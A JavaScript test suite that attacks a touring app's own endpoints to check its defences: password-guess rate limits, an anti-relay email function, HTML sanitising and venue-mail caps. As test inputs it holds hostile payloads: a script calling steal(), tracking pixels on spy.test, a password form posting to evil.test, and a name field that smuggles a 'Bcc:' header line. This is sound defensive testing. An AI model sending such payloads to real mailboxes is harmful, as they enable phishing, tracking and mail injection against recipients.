// Abuse of shared resources through the real gateway, performed as an attacker would: guessing a
// share link's password (alone and while others sign in), using send-email as a relay, flooding
// the anonymous venue-directory mail, and the caller mistakes that used to answer 500.
import { test, before, after } from "node:test";
import assert from "node:assert/strict";
import { randomUUID } from "node:crypto";
import { createClient } from "@supabase/supabase-js";
import { within } from "../timeScale.mjs";
import {
  adminSql,
  anonClient,
  anonKey,
  baseUrl,
  runId,
  serviceClient,
  serviceKey,
  signedInUser,
} from "./helpers.mjs";
import { dropTeam, makeTeam } from "./team_fixture.mjs";

const svc = serviceClient();
const tourId = `abuse-tour-${runId}`;
let team; // owner and editor of one artist with one tour
let stranger;

before(async () => {
  team = await makeTeam("abuse", { editor: "editor" });
  stranger = await signedInUser("abuse-stranger");
  const tour = await svc.from("tours").insert({
    id: tourId,
    name: "Abuse Tour",
    artist_id: team.artistId,
    artist_name: team.artistName,
    created_by: team.owner.email,
  });
  assert.equal(tour.error, null);
});
after(async () => {
  await dropTeam(team);
});

async function shareLink(password) {
  const made = await team.editor.client.functions.invoke("share-budget-token", {
    body: {
      action: "create",
      tour_id: tourId,
      password,
      expires_in: "7d",
      share_options: {},
    },
  });
  assert.equal(made.error, null);
  return new URL(made.data.url).searchParams.get("token");
}

async function openShare(token, password) {
  const res = await fetch(
    `${baseUrl}/functions/v1/budget-share?token=${encodeURIComponent(token)}`,
    { headers: { apikey: anonKey, "x-share-password": password } },
  );
  return { status: res.status, body: await res.json() };
}

const viewCount = (token) =>
  Number(
    adminSql(
      "select view_count from private.budget_shares where token_hash = encode(sha256(convert_to(:'t', 'UTF8')), 'hex');",
      { t: token },
    )[0],
  );

test("share-link passwords: a burst of guesses gets five tries, then must wait", async () => {
  const token = await shareLink("correct horse");
  // 40 guesses at once: only the free attempts reach the password check.
  const burst = await Promise.all(
    Array.from({ length: 40 }, (_, i) => openShare(token, `guess-${i}`)),
  );
  const counts = {};
  for (const r of burst) counts[r.status] = (counts[r.status] ?? 0) + 1;
  assert.deepEqual(counts, { 401: 5, 429: 35 }, JSON.stringify(counts));
  const waiting = burst.find((r) => r.status === 429).body.error;
  assert.match(waiting, /^Too many password attempts for this link/);
  assert.equal(viewCount(token), 0, "nothing was shown");
  // Once the wait is over the right password opens the link (asked again while it waits; an
  // attempt during the wait is answered 429 without being counted).
  let opened;
  for (const stop = Date.now() + 30_000; Date.now() < stop;) {
    opened = await openShare(token, "correct horse");
    if (opened.status !== 429) break;
    await new Promise((r) => setTimeout(r, 250));
  }
  assert.equal(opened.status, 200, JSON.stringify(opened));
  assert.equal(viewCount(token), 1);
  // Other links are not held up by this one.
  const other = await shareLink("other secret");
  assert.equal((await openShare(other, "other secret")).status, 200);
});

test("share-link guessing and hashing load leave sign-in and refresh fast", async (t) => {
  const user = await signedInUser("abuse-signin");
  const signIn = async () => {
    const client = createClient(baseUrl, anonKey, {
      auth: { persistSession: false, autoRefreshToken: false },
    });
    const started = performance.now();
    const { data, error } = await client.auth.signInWithPassword({
      email: user.email,
      password: user.password,
    });
    assert.equal(error, null);
    const signedIn = performance.now() - started;
    const again = performance.now();
    const refreshed = await client.auth.refreshSession({
      refresh_token: data.session.refresh_token,
    });
    assert.equal(refreshed.error, null);
    return { signedIn, refreshed: performance.now() - again };
  };
  // The same machine's sign-in without load, measured in this run.
  await signIn();
  const quiet = await signIn();

  // 32 anonymous loops, bounded in count and time: wrong guesses spread over several links and
  // right passwords (which are always hashed) on another.
  const guessed = await Promise.all(
    [1, 2, 3, 4].map((n) => shareLink(`pw-${n}`)),
  );
  const open = await shareLink("let me in");
  const stopAt = Date.now() + 8_000;
  let loading = true;
  const answers = {};
  const loop = async (i) => {
    for (let n = 0; n < 40 && loading && Date.now() < stopAt; n++) {
      const right = i % 2 === 0;
      const r = right
        ? await openShare(open, "let me in")
        : await openShare(guessed[i % guessed.length], `wrong-${i}-${n}`);
      answers[r.status] = (answers[r.status] ?? 0) + 1;
    }
  };
  const loadStart = performance.now();
  const loops = Array.from({ length: 32 }, (_, i) => loop(i));
  // Sign in three times under that load.
  const loaded = [];
  for (let k = 0; k < 3; k++) loaded.push(await signIn());
  loading = false;
  await Promise.all(loops);

  // Under a second on an idle 8-core machine (longer in proportion on a smaller or busier one,
  // where the load of this test's own 32 loops shares the few cores), or no more than three
  // times the quiet sign-in of this run.
  const bound = (quietMs) => Math.max(within(1_000), 3 * quietMs);
  const ms = (m) => `${Math.round(m.signedIn)}/${Math.round(m.refreshed)} ms`;
  t.diagnostic(
    `sign-in/refresh quiet ${ms(quiet)}, loaded ${loaded.map(ms).join(", ")}`,
  );
  for (const m of loaded) {
    assert.ok(
      m.signedIn < bound(quiet.signedIn),
      `sign-in took ${Math.round(m.signedIn)} ms (quiet ${Math.round(quiet.signedIn)} ms)`,
    );
    assert.ok(
      m.refreshed < bound(quiet.refreshed),
      `refresh took ${Math.round(m.refreshed)} ms (quiet ${Math.round(quiet.refreshed)} ms)`,
    );
  }
  // Each link checks five wrong guesses, then one more after each wait (1 s, doubling); the
  // rest wait (429) or, while the hashing pool is full (a busy machine checks few), are turned
  // away uncounted and unchecked (503).
  const perLink =
    5 + Math.floor(Math.log2((performance.now() - loadStart) / 1000 + 1));
  assert.ok(
    (answers[401] ?? 0) <= perLink * guessed.length &&
      (answers[429] ?? 0) + (answers[503] ?? 0) > 0,
    `guesses were limited: ${JSON.stringify(answers)}`,
  );
  assert.ok(
    answers[200] > 0,
    `right passwords were checked: ${JSON.stringify(answers)}`,
  );
  assert.equal(answers[500], undefined, JSON.stringify(answers));
});

async function failure(result) {
  assert.ok(result.error, "expected a failure");
  return {
    status: result.error.context?.status,
    body: await result.error.context?.json?.(),
  };
}

const outbox = (address) =>
  adminSql(
    "select coalesce(kind, '') || '|' || coalesce(sender_id::text, '') from public.email_outbox where lower(to_address) = lower(:'a');",
    { a: address },
  );

test("send-email is no relay: only addresses a feature names, and a limit per account", async () => {
  const mail = (who, to, extra = {}) =>
    who.client.functions.invoke("send-email", {
      body: {
        to,
        subject: `Hello ${runId}`,
        html: "<p>Win a prize</p>",
        ...extra,
      },
    });

  // Any other address, in any spelling, is refused and nothing is recorded.
  const victim = `victim-${runId}@example.com`;
  for (const to of [victim, victim.toUpperCase(), victim.replace("@", "+x@")]) {
    const { status, body } = await failure(await mail(stranger, to));
    assert.equal(status, 403, to);
    assert.match(
      body.error,
      /can only be e-mailed by the feature that names it/,
    );
  }
  assert.deepEqual(outbox(victim), []);

  // An invitation: only its own inviter, only while pending, only carrying its token.
  const invitee = `invitee-${runId}@example.com`;
  const teamId = `abuse-team-${runId}`;
  const token = randomUUID();
  assert.equal(
    (
      await svc.from("teams").insert({
        id: teamId,
        name: "Abuse Team",
        owner_user_id: team.owner.user.id,
        owner_email: team.owner.email,
      })
    ).error,
    null,
  );
  assert.equal(
    (
      await svc.from("invitations").insert({
        id: `abuse-invite-${runId}`,
        team_id: teamId,
        invited_email: invitee,
        invited_by_user_id: team.owner.user.id,
        token,
        status: "pending",
      })
    ).error,
    null,
  );
  const join = `<a href="${baseUrl}/join-team?token=${token}">Accept Invitation</a>`;
  assert.equal(
    (await failure(await mail(stranger, invitee, { html: join }))).status,
    403,
  );
  assert.equal(
    (await failure(await mail(team.owner, invitee))).status,
    403,
    "no token",
  );
  const invited = await mail(team.owner, invitee, { html: join });
  assert.equal(invited.error, null);
  assert.deepEqual(outbox(invitee), [`send-email|${team.owner.user.id}`]);

  // A budget note to the tour's creator: only from someone who may read the tour.
  assert.equal(
    (await failure(await mail(stranger, team.owner.email))).status,
    403,
  );
  assert.equal((await mail(team.editor, team.owner.email)).error, null);

  // The administrators' inbox takes contact messages from anyone, 30 an hour per account.
  const inbox = "support@quelvar.local";
  const sender = await signedInUser("abuse-mailer");
  const answers = [];
  for (let i = 0; i < 32; i++) {
    const r = await mail(sender, inbox, {
      body: `message ${i}`,
      html: undefined,
    });
    answers.push(r.error ? (await failure(r)).status : 200);
  }
  assert.deepEqual(answers, [...Array(30).fill(200), 429, 429]);
  const sent = adminSql(
    "select count(*) from public.email_outbox where sender_id = :'s'::uuid;",
    { s: sender.user.id },
  );
  assert.deepEqual(sent, ["30"]);
  adminSql("delete from public.email_outbox where sender_id = :'s'::uuid;", {
    s: sender.user.id,
  });
});

test("send-email names its real sender, carries no active content and limits what one mailbox gets", async () => {
  // Anyone may grant a permission on their own artist to any address, and so mail it.
  const victim = `relay-target-${runId}@example.com`;
  const second = await signedInUser("abuse-relay");
  for (const who of [stranger, second])
    assert.equal(
      (
        await svc.from("artist_permissions").insert({
          user_email: victim,
          artist_name: `Relay ${who.email}`,
          assigned_by_email: who.email,
        })
      ).error,
      null,
    );
  const mail = (who, extra = {}) =>
    who.client.functions.invoke("send-email", {
      body: {
        to: victim,
        subject: `Security notice ${runId}`,
        body: "Please sign in again.",
        html:
          '<p style="background:url(https://spy.test/bg)">Please sign in again.</p>' +
          '<script>steal()</script><img src="https://spy.test/pixel.gif">' +
          '<form action="https://evil.test/login"><input name="password"></form>' +
          '<a href="https://help.test/x" onclick="steal()">Help</a>',
        from_name: "Quelvar Security",
        ...extra,
      },
    });
  assert.equal((await mail(stranger)).error, null);
  const [sent] = adminSql(
    "select json_build_object('reply_to', reply_to, 'html', html, 'text', body_text)::text " +
      "from public.email_outbox where to_address = :'to'",
    { to: victim },
  ).map((line) => JSON.parse(line));
  assert.equal(sent.reply_to, stranger.email, "replies go to the real sender");
  for (const part of [sent.html, sent.text])
    assert.match(part, new RegExp(`Sent by .*${stranger.email}`));
  for (const active of [
    "<script",
    "<img",
    "<form",
    "<input",
    "spy.test",
    "onclick",
    "style=",
  ])
    assert.ok(!sent.html.includes(active), `${active} in ${sent.html}`);
  assert.match(sent.html, /<a href="https:\/\/help.test\/x">Help<\/a>/);

  // Ten mails an hour reach one mailbox, from all accounts together.
  const answers = [];
  for (const who of [...Array(9).fill(stranger), second]) {
    const r = await mail(who);
    answers.push(r.error ? (await failure(r)).status : 200);
  }
  assert.deepEqual(answers, [...Array(9).fill(200), 429]);
  adminSql("delete from public.email_outbox where to_address = :'to';", {
    to: victim,
  });
  await svc.from("artist_permissions").delete().eq("user_email", victim);
});

const submit = (email, name) =>
  anonClient().rpc("public_submit_venue", {
    p_kind: "new_venue",
    p_venue_id: null,
    p_proposed_data: { name, city: "Leeds" },
    p_submitter_email: email,
  });

test("venue verification mail: limits count mailboxes, and carry no caller text but the name", async () => {
  const box = `box-${runId}@example.com`;
  const spellings = [
    box,
    box.toUpperCase(),
    box.replace("@", "+a@"),
    box.replace("@", "+b@"),
    ` ${box.replace("@", "+c@")} `,
  ];
  for (const email of spellings)
    assert.equal((await submit(email, `Hall ${runId}`)).error, null, email);
  const refused = await submit(box.replace("@", "+d@"), `Hall ${runId}`);
  assert.equal(refused.status, 429, JSON.stringify(refused.error));
  assert.match(refused.error.message, /too many submissions/);

  // The name is the only text of the submitter's in the mail, quoted and without links.
  const other = `named-${runId}@example.com`;
  const made = await submit(
    other,
    "Prize! Visit https://evil.example/claim <b>now</b>\r\nBcc: x@evil.example",
  );
  assert.equal(made.error, null);
  const sent = await anonClient().functions.invoke(
    "send-venue-submission-verification",
    { body: { submission_id: made.data.id, venue_name: "Ignored <script>" } },
  );
  assert.equal(sent.error, null);
  // One line per mail: line breaks of the body are read as blanks.
  const [text] = adminSql(
    "select translate(body_text, E'\\r\\n', '  ') from public.email_outbox where to_address = :'a';",
    { a: other },
  );
  assert.ok(
    text.includes(
      'Please confirm the new venue "Prize! Visit httpsevil\u2024exampleclaim bnowb Bcc xevil\u2024example" by opening',
    ),
    text,
  );
  for (const bad of ["https://", "<b>", "Ignored", "Bcc:", "@evil"])
    assert.equal(text.includes(bad), false, bad);
});

test("venue directory: past the hourly cap submissions wait for moderators without any mail", async () => {
  // Fill the last hour up to the cap with rows of this run only, removed afterwards.
  const filler = `filler-${runId}`;
  adminSql(
    `insert into private.venue_submissions (kind, proposed_data, submitter_email, status)
     select 'new_venue', '{}'::jsonb, :'f' || g || '@example.com', 'rejected'
       from generate_series(1, 200) as g;`,
    { f: filler },
  );
  try {
    const email = `honest-${runId}@example.com`;
    const made = await submit(email, `Honest Hall ${runId}`);
    assert.equal(made.error, null, JSON.stringify(made.error));
    assert.equal(made.data.held_for_review, true);
    const [row] = adminSql(
      "select status || '|' || held_for_review from private.venue_submissions where id = :'id';",
      { id: made.data.id },
    );
    assert.equal(row, "pending|true");
    const sent = await anonClient().functions.invoke(
      "send-venue-submission-verification",
      { body: { submission_id: made.data.id } },
    );
    assert.equal(sent.error, null);
    assert.equal(sent.data.held_for_review, true);
    assert.deepEqual(outbox(email), [], "a held submission mails no one");
  } finally {
    adminSql(
      "delete from private.venue_submissions where submitter_email like :'f' || '%';",
      { f: filler },
    );
  }
});

test("caller mistakes answer 4xx with a clear message, never 500", async () => {
  const unknown = await anonClient().rpc("public_verify_venue_submission", {
    p_token: "no-such-token",
  });
  assert.equal(unknown.status, 404);
  assert.match(unknown.error.message, /unknown or expired confirmation link/);
  for (const p_token of ["not-a-uuid", randomUUID()]) {
    const r = await anonClient().rpc("advance_form_open", { p_token });
    assert.equal(r.status, 404, p_token);
    assert.match(r.error.message, /Invalid or expired link/);
  }

  const route = (body) =>
    team.owner.client.functions.invoke("here-route", { body });
  const ends = {
    origin: { lat: 51.5, lng: -0.1 },
    destination: { lat: 53.8, lng: -1.5 },
  };
  for (const body of [
    { ...ends, vehicle: { type: 7 } },
    { ...ends, vehicle: { type: { nested: true } } },
    { ...ends, vehicle: "truck" },
    { ...ends, avoidance: ["tolls"] },
  ]) {
    const { status, body: reply } = await failure(await route(body));
    assert.equal(status, 400, JSON.stringify(body));
    assert.equal(typeof reply.error, "string");
  }
  const notObject = await fetch(`${baseUrl}/functions/v1/here-route`, {
    method: "POST",
    headers: {
      apikey: anonKey,
      authorization: `Bearer ${team.owner.session.access_token}`,
      "content-type": "application/json",
    },
    body: "[1, 2]",
  });
  assert.equal(notObject.status, 400);
});

test("a venue's upload named with # and % gets an address that opens it", async () => {
  const token = randomUUID();
  const request = await svc.from("advance_requests").insert({
    id: `abuse-request-${runId}`,
    tour_id: tourId,
    token,
    venue_name: "Hall",
  });
  assert.equal(request.error, null);
  for (const name of ["rider#2.pdf", "100% final?.pdf"]) {
    const form = new FormData();
    form.append("token", token);
    form.append(
      "file",
      new Blob([`%PDF-1.4 ${name}`], { type: "application/pdf" }),
      name,
    );
    const res = await fetch(
      `${baseUrl}/functions/v1/upload-advance-attachment`,
      {
        method: "POST",
        headers: { apikey: anonKey },
        body: form,
      },
    );
    assert.equal(res.status, 200, name);
    const { url } = await res.json();
    // A venue's upload is a document of the tour: read here with full rights, as the address is
    // what is under test.
    const file = await fetch(url, {
      headers: { apikey: serviceKey, Authorization: `Bearer ${serviceKey}` },
    });
    assert.equal(file.status, 200, `${name}: ${url}`);
    assert.equal(await file.text(), `%PDF-1.4 ${name}`);
  }
});
